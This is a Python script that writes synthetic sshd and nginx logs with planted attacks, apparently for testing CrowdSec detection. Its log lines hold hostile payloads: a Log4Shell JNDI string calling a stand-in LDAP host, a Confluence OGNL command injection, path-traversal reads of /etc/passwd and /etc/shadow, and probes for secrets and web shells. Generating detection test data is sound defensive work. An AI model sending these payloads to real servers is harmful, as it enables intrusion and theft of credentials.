#!/usr/bin/python3
# Writes realistic log files for the CrowdSec engine's own detection: an sshd auth.log (syslog,
# ISO 8601 time stamps, as Debian 12's rsyslog writes them) and an nginx access.log (combined
# format), with ordinary traffic spread over the last 7 days and planted attacks among it.
#
#   scripts/gen-logs.py write DIR [--now ISO8601] [--seed N]
#       writes DIR/auth.log, DIR/access.log and DIR/attacks.json; the attacks are placed relative
#       to --now (default: the current time) and no line is later than it. The same seed and the
#       same --now give the same files.
#   scripts/gen-logs.py follow DIR [--interval SECONDS] [--bursts N] [--seed N]
#       appends, every INTERVAL seconds (default 20), a few ordinary lines and one short attack
#       from a fresh address to DIR/auth.log or DIR/access.log, stamped with the current time, at
#       most N times (default 180); ends sooner on SIGTERM or once its parent process has gone.
#
# attacks.json lists every planted attack: {"ip", "log", "at" (its last line, ISO 8601 UTC),
# "scenarios" (what it is built to set off), "what"}, plus "benign" (the addresses of ordinary
# traffic, which set off nothing) and "now". Every address comes from the ranges kept for
# documentation (192.0.2.0/24, 198.51.100.0/24, 203.0.113.0/24, 2001:db8::/32), never a real host.
# Only the standard library is used; run it with Debian's python3.
import argparse
import datetime as dt
import json
import os
import random
import signal
import sys
import time

Host = "web1"
Vhost = "www.example.org"
Months = ["Jan", "Feb", "Mar", "Apr", "May", "Jun", "Jul", "Aug", "Sep", "Oct", "Nov", "Dec"]
HistoryDays = 7
# The oldest attack stays this far inside the 7-day window, so that a "last 7 days" count taken a
# few minutes after the files were written still holds every one of them.
OldestAttackDays = 6.5

Browsers = [
    "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 Safari/537.36",
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64; rv:121.0) Gecko/20100101 Firefox/121.0",
    "Mozilla/5.0 (Macintosh; Intel Mac OS X 14_2) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.2 Safari/605.1.15",
    "Mozilla/5.0 (iPhone; CPU iPhone OS 17_2 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.2 Mobile/15E148 Safari/604.1",
    "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0.0.0 Mobile Safari/537.36",
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
]
Pages = ["/", "/about/", "/contact/", "/blog/", "/blog/hardening-ssh/", "/blog/nginx-tuning/",
         "/blog/backups-that-work/", "/docs/", "/docs/install/", "/docs/faq/", "/feed.xml", "/search?q=firewall"]
Assets = ["/css/site.css", "/js/app.js", "/img/logo.svg", "/img/header.webp", "/fonts/inter.woff2", "/favicon.ico"]
Users = ["deploy", "alice", "backup"]

# Ordinary clients: a few networks seen every day.
BenignWeb = ["198.51.100.%d" % n for n in (10, 11, 12, 13, 14)] + \
            ["203.0.113.%d" % n for n in (20, 21, 22)] + ["2001:db8:100::%x" % n for n in (10, 11, 12)]
BenignSsh = ["198.51.100.20", "2001:db8:100::20"]


def iso(t):
    return t.astimezone(dt.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")


class Logs:
    """The lines of both files with their times; sorted when written."""

    def __init__(self, rng):
        self.rng = rng
        self.auth = []
        self.access = []
        self.pid = 4000

    def next_pid(self):
        self.pid += self.rng.randint(1, 40)
        return self.pid

    def sshd(self, t, message, pid=None):
        stamp = t.astimezone(dt.timezone.utc).isoformat(timespec="microseconds")
        self.auth.append((t, "%s %s sshd[%d]: %s" % (stamp, Host, pid or self.next_pid(), message)))

    def syslog(self, t, program, message):
        stamp = t.astimezone(dt.timezone.utc).isoformat(timespec="microseconds")
        self.auth.append((t, "%s %s %s: %s" % (stamp, Host, program, message)))

    def http(self, t, ip, method, path, status, agent, size=None, referer="-"):
        u = t.astimezone(dt.timezone.utc)
        stamp = "%02d/%s/%04d:%02d:%02d:%02d +0000" % (u.day, Months[u.month - 1], u.year, u.hour, u.minute, u.second)
        if size is None:
            size = self.rng.randint(180, 24000) if status == 200 else self.rng.randint(150, 600)
        self.access.append((t, '%s - - [%s] "%s %s HTTP/1.1" %d %d "%s" "%s"' %
                            (ip, stamp, method, path, status, size, referer, agent)))


def port(rng):
    return rng.randint(32768, 60999)


# ---- ordinary traffic -------------------------------------------------------------------------

def visit(logs, rng, t):
    """One visitor reading a page and some of its assets."""
    ip = rng.choice(BenignWeb)
    agent = rng.choice(Browsers)
    page = rng.choice(Pages)
    logs.http(t, ip, "GET", page, 200 if rng.random() > 0.05 else 304, agent)
    for asset in rng.sample(Assets, rng.randint(0, 3)):
        status = 404 if asset == "/favicon.ico" and rng.random() < 0.3 else 200
        logs.http(t + dt.timedelta(milliseconds=rng.randint(50, 900)), ip, "GET", asset, status, agent,
                  referer="https://%s%s" % (Vhost, page))
    if rng.random() < 0.02:
        logs.http(t, ip, "GET", "/blog/old-post/", 404, agent)


def login(logs, rng, t):
    """One administrator's SSH session, now and then after a mistyped password."""
    ip, user, pid = rng.choice(BenignSsh), rng.choice(Users), logs.next_pid()
    if rng.random() < 0.15:
        # One failure, far below any threshold.
        logs.sshd(t, "Failed password for %s from %s port %d ssh2" % (user, ip, port(rng)), pid)
        t += dt.timedelta(seconds=4)
    logs.sshd(t, "Accepted publickey for %s from %s port %d ssh2: ED25519 SHA256:q8fVvGxPiUb4ZLk0W3qG1mFZJ6d0l3Q6k9hH2yZrTtI" %
              (user, ip, port(rng)), pid)
    logs.sshd(t, "pam_unix(sshd:session): session opened for user %s(uid=1000) by (uid=0)" % user, pid)
    later = t + dt.timedelta(minutes=rng.randint(2, 50))
    logs.sshd(later, "Received disconnect from %s port %d:11: disconnected by user" % (ip, port(rng)), pid)
    logs.sshd(later, "pam_unix(sshd:session): session closed for user %s" % user, pid)


def benign(logs, rng, start, end):
    """Visitors, logins and cron over [start, end]: nothing a scenario should count."""
    t = start
    while t < end:
        t += dt.timedelta(minutes=rng.randint(30, 90))
        visit(logs, rng, t)
    t = start
    while t < end:
        t += dt.timedelta(minutes=rng.randint(90, 400))
        login(logs, rng, t)
    t = start.replace(minute=17, second=1, microsecond=0)
    while t < end:
        if t > start:
            logs.syslog(t, "CRON[%d]" % logs.next_pid(), "(root) CMD (cd / && run-parts --report /etc/cron.hourly)")
        t += dt.timedelta(hours=1)


# ---- attacks ----------------------------------------------------------------------------------
# Each writes its lines ending at `end` and returns what it is built to set off.

def ssh_brute_force(logs, rng, ip, end, users=("root",), tries=9, step=1.2):
    t = end - dt.timedelta(seconds=tries * step)
    pid = logs.next_pid()
    for i in range(tries):
        user = users[i % len(users)]
        if user == "root":
            logs.sshd(t, "Failed password for root from %s port %d ssh2" % (ip, port(rng)), pid)
        else:
            logs.sshd(t, "Invalid user %s from %s port %d" % (user, ip, port(rng)), pid)
            logs.sshd(t, "Failed password for invalid user %s from %s port %d ssh2" % (user, ip, port(rng)), pid)
        t += dt.timedelta(seconds=step)
    logs.sshd(end, "Disconnecting authenticating user root %s port %d: Too many authentication failures [preauth]" %
              (ip, port(rng)), pid)
    scenarios = ["crowdsecurity/ssh-bf"]
    if len(set(users)) > 5:
        scenarios.append("crowdsecurity/ssh-bf_user-enum")
    return scenarios


def ssh_slow_brute_force(logs, rng, ip, end, tries=18, step=20):
    # One try every 20 s: the fast scenario (5 tries, one leaks every 10 s) never fills, the slow
    # one (10 tries, one leaks a minute) does.
    t = end - dt.timedelta(seconds=tries * step)
    for _ in range(tries):
        logs.sshd(t, "Failed password for root from %s port %d ssh2" % (ip, port(rng)))
        t += dt.timedelta(seconds=step + rng.uniform(-1, 1))
    return ["crowdsecurity/ssh-slow-bf"]


def http_burst(logs, ip, end, requests, agent, step=0.4):
    t = end - dt.timedelta(seconds=len(requests) * step)
    for method, path, status in requests:
        logs.http(t, ip, method, path, status, agent)
        t += dt.timedelta(seconds=step)


def http_probing(logs, rng, ip, end):
    paths = ["/wp-login.php", "/wp-admin/", "/administrator/", "/phpmyadmin/", "/pma/", "/myadmin/", "/mysql/",
             "/admin/login.jsp", "/manager/html", "/cgi-bin/test.cgi", "/solr/admin/", "/actuator/health",
             "/api/v1/pods", "/owa/auth/logon.aspx", "/vpn/index.html", "/login.action"]
    http_burst(logs, ip, end, [("GET", p, 404) for p in paths], "Mozilla/5.0 (X11; Linux x86_64; rv:109.0) Gecko/20100101 Firefox/115.0")
    return ["crowdsecurity/http-probing"]


def http_crawl(logs, rng, ip, end):
    # 80 different pages in 8 s: far faster than the crawl scenario's two a second.
    requests = [("GET", "/blog/archive-%d.html" % n, 200) for n in range(1, 81)]
    http_burst(logs, ip, end, requests, "Mozilla/5.0 (compatible; SiteSucker/4.0; +https://example.net/bot)", step=0.1)
    return ["crowdsecurity/http-crawl-non_statics"]


def http_bad_agent(logs, rng, ip, end):
    agent = "Mozilla/5.00 (Nikto/2.1.6) (Evasions:None) (Test:Port Check)"
    http_burst(logs, ip, end, [("GET", "/", 200), ("GET", "/robots.txt", 404), ("HEAD", "/", 200)], agent)
    return ["crowdsecurity/http-bad-user-agent"]


def http_path_traversal(logs, rng, ip, end):
    requests = [("GET", "/download.php?file=../../../../etc/passwd", 404),
                ("GET", "/static/../../../../etc/shadow", 400),
                ("GET", "/img/..%2f..%2f..%2f..%2fetc%2fpasswd", 404),
                ("GET", "/view?page=....//....//....//etc/hosts", 404),
                ("GET", "/include?path=..\\..\\..\\windows\\win.ini", 404)]
    http_burst(logs, ip, end, requests, "curl/7.88.1")
    return ["crowdsecurity/http-path-traversal-probing"]


def http_sensitive_files(logs, rng, ip, end):
    requests = [("GET", p, 404) for p in ("/.env", "/.git/config", "/backup.sql", "/db.sql.gz", "/.htpasswd",
                                          "/config/secrets.yml", "/c99.php", "/r57.php")]
    http_burst(logs, ip, end, requests, "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/99.0.4844.51 Safari/537.36")
    return ["crowdsecurity/http-sensitive-files", "crowdsecurity/http-backdoors-attempts"]


def cve_confluence(logs, rng, ip, end):
    # CVE-2022-26134: OGNL injection in the path of an Atlassian Confluence request.
    path = ("/%24%7B%28%23a%3D%40org.apache.commons.io.IOUtils%40toString%28%40java.lang.Runtime%40getRuntime%28%29"
            ".exec%28%22id%22%29.getInputStream%28%29%2C%22utf-8%22%29%29.%28%40com.opensymphony.webwork."
            "ServletActionContext%40getResponse%28%29.setHeader%28%22X-Cmd-Response%22%2C%23a%29%29%7D/")
    logs.http(end, ip, "GET", path, 404, "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/104.0.0.0 Safari/537.36")
    return ["crowdsecurity/CVE-2022-26134"]


def cve_apache_traversal(logs, rng, ip, end):
    # CVE-2021-41773: Apache 2.4.49 path traversal through encoded dots.
    logs.http(end, ip, "GET", "/cgi-bin/.%2e/.%2e/.%2e/.%2e/etc/passwd", 400, "Mozilla/5.0 zgrab/0.x")
    return ["crowdsecurity/http-cve-2021-41773"]


def log4shell(logs, rng, ip, end):
    agent = "${jndi:ldap://192.0.2.250:1389/Basic/Command/Base64/aWQ=}"
    http_burst(logs, ip, end, [("GET", "/", 200)], agent)
    return ["crowdsecurity/apache_log4j2_cve-2021-44228"]


# (what, log, address, how long before now, writer, options)
Plan = [
    ("ssh brute force", "auth.log", "203.0.113.17", dt.timedelta(days=6, hours=3), ssh_brute_force, {}),
    ("log4shell probe", "access.log", "203.0.113.45", dt.timedelta(days=5, hours=20), log4shell, {}),
    ("ssh slow brute force", "auth.log", "203.0.113.80", dt.timedelta(days=5, hours=2), ssh_slow_brute_force, {}),
    ("CVE-2021-41773 probe", "access.log", "2001:db8:bad:1::41", dt.timedelta(days=4, hours=9), cve_apache_traversal, {}),
    ("ssh user enumeration", "auth.log", "198.51.100.44", dt.timedelta(days=3, hours=22), ssh_brute_force,
     {"users": ("admin", "test", "oracle", "postgres", "ubuntu", "git", "ftpuser", "guest"), "tries": 8}),
    ("http probing", "access.log", "198.51.100.77", dt.timedelta(days=3, hours=1), http_probing, {}),
    ("http crawl", "access.log", "203.0.113.140", dt.timedelta(days=2, hours=4), http_crawl, {}),
    ("ssh slow brute force", "auth.log", "2001:db8:4b1d::80", dt.timedelta(hours=30), ssh_slow_brute_force, {}),
    ("bad user agent", "access.log", "2001:db8:c0:ffee::9", dt.timedelta(hours=26), http_bad_agent, {}),
    ("ssh brute force", "auth.log", "198.51.100.23", dt.timedelta(hours=20), ssh_brute_force, {}),
    ("path traversal", "access.log", "203.0.113.66", dt.timedelta(hours=12), http_path_traversal, {}),
    ("sensitive files", "access.log", "203.0.113.99", dt.timedelta(minutes=75), http_sensitive_files, {}),
    ("ssh user enumeration", "auth.log", "2001:db8:a11:7::23", dt.timedelta(minutes=40), ssh_brute_force,
     {"users": ("admin", "user", "support", "pi", "oracle", "test", "dev"), "tries": 9}),
    ("CVE-2022-26134 probe", "access.log", "198.51.100.150", dt.timedelta(minutes=20), cve_confluence, {}),
    ("ssh brute force", "auth.log", "203.0.113.201", dt.timedelta(minutes=3), ssh_brute_force, {}),
]


def write(args):
    now = dt.datetime.fromisoformat(args.now.replace("Z", "+00:00")) if args.now else dt.datetime.now(dt.timezone.utc)
    if now.tzinfo is None:
        now = now.replace(tzinfo=dt.timezone.utc)
    rng = random.Random(args.seed)
    logs = Logs(rng)
    start = now - dt.timedelta(days=HistoryDays)
    benign(logs, rng, start, now - dt.timedelta(minutes=1))
    attacks = []
    for what, log, ip, before, writer, options in Plan:
        assert before <= dt.timedelta(days=OldestAttackDays)
        end = now - before
        scenarios = writer(logs, rng, ip, end, **options)
        attacks.append({"what": what, "log": log, "ip": ip, "at": iso(end), "scenarios": scenarios})
    os.makedirs(args.dir, exist_ok=True)
    for name, lines in (("auth.log", logs.auth), ("access.log", logs.access)):
        lines = [line for t, line in sorted(lines, key=lambda x: x[0]) if t <= now]
        with open(os.path.join(args.dir, name), "w", encoding="utf-8") as f:
            f.write("\n".join(lines) + "\n")
    manifest = {"now": iso(now), "attacks": attacks, "benign": sorted(set(BenignWeb + BenignSsh))}
    with open(os.path.join(args.dir, "attacks.json"), "w", encoding="utf-8") as f:
        json.dump(manifest, f, indent=1)
        f.write("\n")


# ---- live traffic -----------------------------------------------------------------------------

def follow(args):
    rng = random.Random(args.seed)
    parent = os.getppid()
    stop = []
    signal.signal(signal.SIGTERM, lambda *_: stop.append(1))
    signal.signal(signal.SIGINT, lambda *_: stop.append(1))
    kinds = [ssh_brute_force, http_probing, ssh_brute_force, http_sensitive_files, http_bad_agent]
    for burst in range(args.bursts):
        deadline = time.monotonic() + args.interval
        while not stop and time.monotonic() < deadline and os.getppid() == parent:
            time.sleep(0.5)
        if stop or os.getppid() != parent:
            return
        now = dt.datetime.now(dt.timezone.utc)
        logs = Logs(rng)
        for _ in range(rng.randint(1, 3)):
            visit(logs, rng, now - dt.timedelta(seconds=rng.uniform(2, args.interval)))
        writer = kinds[burst % len(kinds)]
        # A fresh address each time: one IPv4 and one IPv6 in turn.
        ip = "203.0.113.%d" % (150 + burst // 2 % 100) if burst % 2 == 0 else "2001:db8:feed::%x" % (burst + 1)
        # The attack is squeezed into the last few seconds before now.
        writer(logs, rng, ip, now)
        for name, lines in (("auth.log", logs.auth), ("access.log", logs.access)):
            if lines:
                with open(os.path.join(args.dir, name), "a", encoding="utf-8") as f:
                    f.write("\n".join(line for _, line in sorted(lines, key=lambda x: x[0])) + "\n")


def main():
    parser = argparse.ArgumentParser(description="realistic sshd and nginx logs for the CrowdSec engine")
    sub = parser.add_subparsers(dest="command", required=True)
    w = sub.add_parser("write")
    w.add_argument("dir")
    w.add_argument("--now")
    w.add_argument("--seed", type=int, default=16)
    f = sub.add_parser("follow")
    f.add_argument("dir")
    f.add_argument("--interval", type=float, default=20)
    f.add_argument("--bursts", type=int, default=180)
    f.add_argument("--seed", type=int, default=17)
    args = parser.parse_args()
    if args.command == "write":
        write(args)
    else:
        follow(args)


if __name__ == "__main__":
    sys.exit(main())
